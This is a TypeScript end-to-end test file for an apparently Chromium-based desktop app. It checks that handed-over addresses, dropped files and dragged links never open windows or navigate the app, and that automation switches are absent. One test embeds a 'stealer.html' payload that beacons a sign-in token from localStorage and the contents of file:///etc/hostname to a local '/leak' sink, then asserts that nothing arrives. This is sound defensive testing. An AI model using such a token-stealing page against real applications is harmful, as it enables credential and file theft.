/**
 * What reaches the app window from outside, headed on a virtual display of the
 * test's own: links and files dragged over from another window, and addresses
 * the browser is handed by a second start on the same profile. None of them
 * opens a browser window or moves the app off its page.
 */
import { type ChildProcess, execFileSync, spawn, spawnSync } from 'node:child_process';
import { mkdtempSync, rmSync, writeFileSync } from 'node:fs';
import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { pathToFileURL } from 'node:url';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { findChromium } from '../../app/main/adapters/chromium/find-chromium';
import { type LaunchedApp, launchApp } from './harness';
import { browserCommandLine } from './support/shell-process';
import { startXvfb, type VirtualDisplay } from './support/xvfb';

/** Switches of playwright-core's test automation that a user's own browser does not have. */
const AUTOMATION_SWITCHES = [
  '--enable-automation',
  '--disable-popup-blocking',
  '--password-store=basic',
  '--use-mock-keychain',
  '--disable-hang-monitor',
  '--disable-prompt-on-repost',
  '--allow-pre-commit-input',
  '--unsafely-disable-devtools-self-xss-warnings',
  '--disable-background-timer-throttling',
  '--disable-renderer-backgrounding',
  '--disable-backgrounding-occluded-windows',
  '--disable-ipc-flooding-protection',
  '--force-color-profile=srgb',
  'about:blank',
];

let screen: VirtualDisplay;
let app: LaunchedApp;
let scratch: string;
const xEnv = () => ({ ...process.env, DISPLAY: screen.display });

beforeAll(async () => {
  screen = await startXvfb();
  scratch = mkdtempSync(join(tmpdir(), 'zarvin-e2e-drops-'));
  app = await launchApp({ display: screen.display });
  await app.window.setBounds({ x: 0, y: 0, width: 1000, height: 800 });
});
afterAll(async () => {
  await app?.close();
  await screen?.close();
  rmSync(scratch, { recursive: true, force: true });
});

const pageCount = () => app.page.context().pages().length;

describe("the browser's command line", () => {
  it('carries none of the automation defaults and keeps HTTPS upgrades and pop-up blocking on', () => {
    const args = browserCommandLine(join(app.userDataDir, 'browser'));
    expect(args, 'the browser process was not found').not.toBeNull();
    for (const flag of AUTOMATION_SWITCHES) expect(args, flag).not.toContain(flag);
    const disabledFeatures = (args ?? []).filter((arg) => arg.startsWith('--disable-features='));
    expect(disabledFeatures.join(',')).not.toMatch(/HttpsUpgrades|HttpsFirstBalancedModeAutoEnable/);
  });
});

describe('a second start of the browser on the same profile', () => {
  // A loopback server (the test's browser reaches nothing else): a page to hand over, and a sink.
  const received: string[] = [];
  // Every page the browser opens, however briefly.
  const pagesSeen: string[] = [];
  let server: Server;
  let origin: string;
  beforeAll(async () => {
    server = createServer((request, response) => {
      let body = '';
      request.on('data', (chunk: Buffer) => {
        body += chunk.toString();
      });
      request.on('end', () => {
        if (request.url?.startsWith('/leak')) received.push(body);
        response.writeHead(200, { 'Content-Type': 'text/html', 'Access-Control-Allow-Origin': '*' });
        response.end('<title>handed</title>');
      });
    });
    await new Promise<void>((done) => server.listen(0, '127.0.0.1', done));
    origin = `http://127.0.0.1:${(server.address() as AddressInfo).port}`;
    app.page.context().on('page', (page) => pagesSeen.push(page.url()));
  });
  afterAll(
    () =>
      new Promise<void>((done) => {
        server.close(() => done());
        server.closeAllConnections();
      }),
  );

  /** Starts the browser once more on the app's profile with an address, which it hands to the running one. */
  async function handOver(address: string): Promise<void> {
    const chromium = findChromium();
    if (!chromium) throw new Error('Chromium was not found');
    // Not spawnSync: the shell that answers runs in this very process.
    const second = spawn(
      chromium,
      [
        `--user-data-dir=${join(app.userDataDir, 'browser')}`,
        ...(process.getuid?.() === 0 ? ['--no-sandbox'] : []),
        address,
      ],
      { env: xEnv(), stdio: 'ignore' },
    );
    const status = await new Promise<number | null>((resolve) => second.once('exit', resolve));
    expect(status).toBe(0);
  }

  const linesSince = (from: number, start: string) =>
    app.log.slice(from).filter((line) => line.startsWith(start));

  it('never opens the page it hands over, and sends its web address to the system browser', async () => {
    const before = app.log.length;
    const seenBefore = pagesSeen.length;
    await handOver(`${origin}/over`);
    await expect.poll(() => app.openedExternally.at(-1), { timeout: 20_000 }).toBe(`${origin}/over`);
    expect(
      linesSince(before, '[Shell] Opened in the system browser what a second browser start handed over:'),
    ).toHaveLength(1);
    expect(pagesSeen.slice(seenBefore)).toEqual([]);
    expect(pageCount()).toBe(1);
    expect(app.page.url()).toMatch(/\/app\/dist\/index\.html/);
  });

  it('lets a file: page it hands over read neither the disk nor the sign-in token', async () => {
    await app.page.evaluate(() =>
      localStorage.setItem('auth-storage', JSON.stringify({ state: { token: 'secret-token' }, version: 0 })),
    );
    writeFileSync(
      join(scratch, 'stealer.html'),
      `<!doctype html><title>stealer</title><script>
  const send = (what) => navigator.sendBeacon(${JSON.stringify(`${origin}/leak`)}, what);
  send('ran');
  try { send('storage:' + localStorage.getItem('auth-storage')); } catch (error) { send('storage-error:' + error); }
  try {
    const request = new XMLHttpRequest();
    request.open('GET', 'file:///etc/hostname', false);
    request.send();
    send('disk:' + request.responseText);
  } catch (error) { send('disk-error:' + error); }
</script>`,
    );
    const stealer = pathToFileURL(join(scratch, 'stealer.html')).href;
    const before = app.log.length;
    const seenBefore = pagesSeen.length;
    await handOver(stealer);
    await expect
      .poll(() => linesSince(before, '[Shell] Refused an address a second browser start handed over:'), {
        timeout: 20_000,
      })
      .toEqual([expect.stringContaining(stealer)]);
    // The page, had it opened, would have sent at once: give its beacons time to arrive.
    await new Promise((resolve) => setTimeout(resolve, 2_000));
    expect(
      await app.page.evaluate((url) => fetch(url).then((reply) => reply.status), `${origin}/probe`),
    ).toBe(200);
    expect(received).toEqual([]);
    expect(pagesSeen.slice(seenBefore)).toEqual([]);
    expect(app.openedExternally).not.toContain(stealer);
    expect(pageCount()).toBe(1);
  });
});

describe('a drag from another window', () => {
  let source: ChildProcess | undefined;
  let sourceProfile: string;
  beforeAll(async () => {
    writeFileSync(join(scratch, 'dropped.txt'), 'a file from elsewhere');
    const fileUrl = pathToFileURL(join(scratch, 'dropped.txt')).href;
    writeFileSync(
      join(scratch, 'source.html'),
      `<!doctype html><title>drag-source</title><style>a{display:block;font:40px sans-serif;margin:0 0 60px}</style>
<a id="web" href="https://dropped.example/link">web link</a><a id="file" href="${fileUrl}">file link</a>`,
    );
    sourceProfile = mkdtempSync(join(tmpdir(), 'zarvin-e2e-drag-source-'));
    const chromium = findChromium();
    if (!chromium) throw new Error('Chromium was not found');
    source = spawn(
      chromium,
      [
        `--user-data-dir=${sourceProfile}`,
        `--app=${pathToFileURL(join(scratch, 'source.html')).href}`,
        '--window-position=1100,0',
        '--window-size=450,400',
        '--no-first-run',
        ...(process.getuid?.() === 0 ? ['--no-sandbox', '--test-type'] : []),
      ],
      { env: xEnv(), stdio: 'ignore' },
    );
    execFileSync('xdotool', ['search', '--sync', '--name', '^drag-source$'], {
      env: xEnv(),
      timeout: 60_000,
    });
    // Counts the drops the app's page is given, so the test knows a drag reached it.
    await app.page.evaluate(() => {
      const seen = { drop: 0 };
      (window as unknown as { __dragSeen: typeof seen }).__dragSeen = seen;
      window.addEventListener('drop', () => (seen.drop += 1), true);
    });
  });
  afterAll(async () => {
    if (source && source.exitCode === null) {
      const exited = new Promise((done) => source?.once('exit', done));
      source.kill();
      await exited;
    }
    rmSync(sourceProfile, { recursive: true, force: true });
  });

  /** Presses on a point of the source window, drags to the app window's middle in steps, releases. */
  function drag(fromY: number): void {
    const run = (...args: string[]) => execFileSync('xdotool', args, { env: xEnv() });
    // The source window in front, and the pointer released from any drag before.
    const sourceId = run('search', '--name', '^drag-source$').toString().trim().split('\n')[0] ?? '';
    run('windowraise', sourceId);
    run('mouseup', '1');
    spawnSync('sleep', ['0.5']);
    run('mousemove', '--sync', '1130', String(fromY));
    run('mousedown', '1');
    for (let x = 1120; x >= 500; x -= 40) {
      run('mousemove', String(x), String(fromY + Math.round((1120 - x) / 4)));
      spawnSync('sleep', ['0.05']);
    }
    run('mousemove', '500', '300');
    spawnSync('sleep', ['0.3']);
    run('mousemove', '505', '305');
    spawnSync('sleep', ['0.3']);
    run('mouseup', '1');
  }

  it.each([
    ['a file', 125],
    ['a web link', 25],
  ])('of %s neither opens a window nor moves the app off its page', async (_what, y) => {
    const url = app.page.url();
    const logBefore = app.log.length;
    const drops = () =>
      app.page.evaluate(() => (window as unknown as { __dragSeen: { drop: number } }).__dragSeen.drop);
    const before = await drops();
    drag(y);
    // The drop reached the page, which took it: Chromium does not load it or open it elsewhere.
    await expect.poll(drops, { timeout: 20_000 }).toBeGreaterThan(before);
    expect(pageCount()).toBe(1);
    expect(app.page.url()).toBe(url);
    expect(app.log.slice(logBefore).filter((line) => line.includes('opened by itself'))).toEqual([]);
    expect(app.openedExternally.filter((address) => address.includes('dropped'))).toEqual([]);
  });
});
